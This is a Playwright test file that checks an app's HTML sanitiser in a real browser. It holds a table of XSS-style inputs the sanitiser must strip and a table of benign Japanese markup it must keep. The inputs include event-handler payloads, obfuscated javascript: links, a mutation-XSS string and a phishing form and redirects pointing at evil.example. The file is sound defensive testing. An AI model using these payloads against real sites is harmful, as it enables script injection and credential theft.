import type { Page } from "@playwright/test";
import { expect, test } from "./fixtures";
import { useHarness } from "./harness-server";

declare global {
  interface Window {
    markupHarness: { sanitised(html: string, media: boolean): Promise<{ html: string; parts: string[] }> };
  }
}

/**
 * The app's sanitiser in a browser's own parser (the test DOM of the unit tests parses markup otherwise):
 * each row is markup as the site could send it, and what of it must never reach the screen.
 */
const REMOVED: Array<{ name: string; html: string; gone: string[]; media?: boolean }> = [
  {
    name: "a style attribute",
    html: `<p style="position:fixed;inset:0;z-index:9">cover</p>`,
    gone: ["p[style]"],
  },
  { name: "a class", html: `<div class="ion-page">class</div>`, gone: ["div[class]"] },
  {
    name: "an id that could stand for one of the app's",
    html: `<p id="corvane_page_dashboard">id</p>`,
    gone: ["p[id]"],
  },
  { name: "a data attribute", html: `<span data-href="x">data</span>`, gone: ["span[data-href]"] },
  { name: "a click handler", html: `<p onclick="alert(1)">tap</p>`, gone: ["p[onclick]"] },
  {
    name: "a handler on the site's own picture",
    html: `<img src="/files/news.png" alt="n" onerror="alert(1)">`,
    gone: ["img[onerror]"],
    media: true,
  },
  {
    name: "a javascript: link",
    html: `<a href="javascript:alert(1)">link</a>`,
    gone: ["a[href=javascript:]"],
  },
  {
    name: "a javascript: link in capitals after a space",
    html: `<a href=" JaVaScRiPt:alert(1)">link</a>`,
    gone: ["a[href=javascript:]"],
  },
  {
    name: "a javascript: link written with character references and a tab",
    html: `<a href="&#106;ava&#x09;script:alert(1)">link</a>`,
    gone: ["a[href=javascript:]"],
  },
  {
    name: "a form",
    html: `<form action="https://evil.example/login"><input name="pass" type="password"><button>ログイン</button></form>`,
    gone: ["form", "input", "button"],
  },
  {
    name: "fields without a form",
    html: `<textarea>t</textarea><select><option>1</option></select>`,
    gone: ["textarea", "select", "option"],
  },
  {
    name: "frames",
    html: `<iframe src="https://evil.example/"></iframe><iframe srcdoc="<p>x</p>"></iframe>`,
    gone: ["iframe"],
  },
  {
    name: "an object and an embed",
    html: `<object data="https://evil.example/x"></object><embed src="https://evil.example/y">`,
    gone: ["object", "embed"],
  },
  { name: "a script", html: `<p>s</p><script>alert(1)</script>`, gone: ["script"] },
  {
    name: "style sheets",
    html: `<style>* { display: none }</style><link rel="stylesheet" href="https://evil.example/x.css">`,
    gone: ["style", "link"],
  },
  {
    name: "SVG",
    html: `<svg onload="alert(1)"><image href="https://evil.example/x.png"></image></svg>`,
    gone: ["svg", "image"],
  },
  {
    name: "a base address and a refresh",
    html: `<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">`,
    gone: ["base", "meta"],
  },
  {
    name: "a presentational attribute that fetches",
    html: `<table background="https://evil.example/t.png"><tbody><tr><td>t</td></tr></tbody></table>`,
    gone: ["table[background]"],
  },
  {
    name: "video and audio",
    html: `<video poster="https://evil.example/p.png"></video><audio src="https://evil.example/a.mp3"></audio>`,
    gone: ["video", "audio"],
  },
  { name: "a picture where no picture is shown", html: `<img src="/files/news.png" alt="n">`, gone: ["img"] },
  {
    name: "a picture from another host in the news",
    html: `<img src="https://evil.example/x.png" alt="n">`,
    gone: ["img"],
    media: true,
  },
  {
    name: "markup that turns into another when parsed again",
    html: `<math><mtext><table><mglyph><style><img src=x onerror="alert(1)">`,
    gone: ["math", "img"],
  },
];

/** Markup the site sends for its news, items and fax statuses: drawn as it came. */
const KEPT: Array<{ name: string; html: string; media?: boolean }> = [
  {
    name: "paragraphs and inline text",
    html: `<p>本文 <strong>太字</strong> <em>斜体</em> <u>下線</u><br>次の行</p>`,
  },
  {
    name: "headings and lists",
    html: `<h2>お知らせ</h2><ul><li>一</li><li>二</li></ul><ol><li>三</li></ol>`,
  },
  {
    name: "a table",
    html: `<table><tbody><tr><th colspan="2">料金</th></tr><tr><td>1枚</td><td title="税込">10</td></tr></tbody></table>`,
  },
  {
    name: "quotes, code and definitions",
    html: `<blockquote>引用</blockquote><pre><code>code</code></pre><dl><dt>語</dt><dd>意味</dd></dl>`,
  },
  {
    name: "the site's own picture in the news",
    html: `<img src="/files/news.png" alt="新サービス">`,
    media: true,
  },
];

// The sanitiser as the app has it, in Chromium's parser.
useHarness("markup.html", "markupHarness");

const sanitised = (page: Page, html: string, media = false) =>
  page.evaluate(([markup, pictures]) => window.markupHarness.sanitised(markup, pictures), [
    html,
    media,
  ] as const);

test.describe("the sanitiser removes", () => {
  for (const row of REMOVED)
    test(row.name, async ({ page }) => {
      const { html, parts } = await sanitised(page, row.html, row.media);
      expect(
        parts.filter((part) => row.gone.includes(part)),
        `kept: ${html}`,
      ).toEqual([]);
    });
});

test.describe("the sanitiser keeps", () => {
  for (const row of KEPT)
    test(row.name, async ({ page }) => {
      expect((await sanitised(page, row.html, row.media)).html).toBe(row.html);
    });

  // What becomes of the address is the link handling's own business: the link and its text stay.
  test("a link to a web page", async ({ page }) => {
    const { html, parts } = await sanitised(page, `<p><a href="https://example.jp/info">詳しく</a></p>`);
    expect(parts).toContain("a");
    expect(html).toContain(">詳しく</a></p>");
  });
});
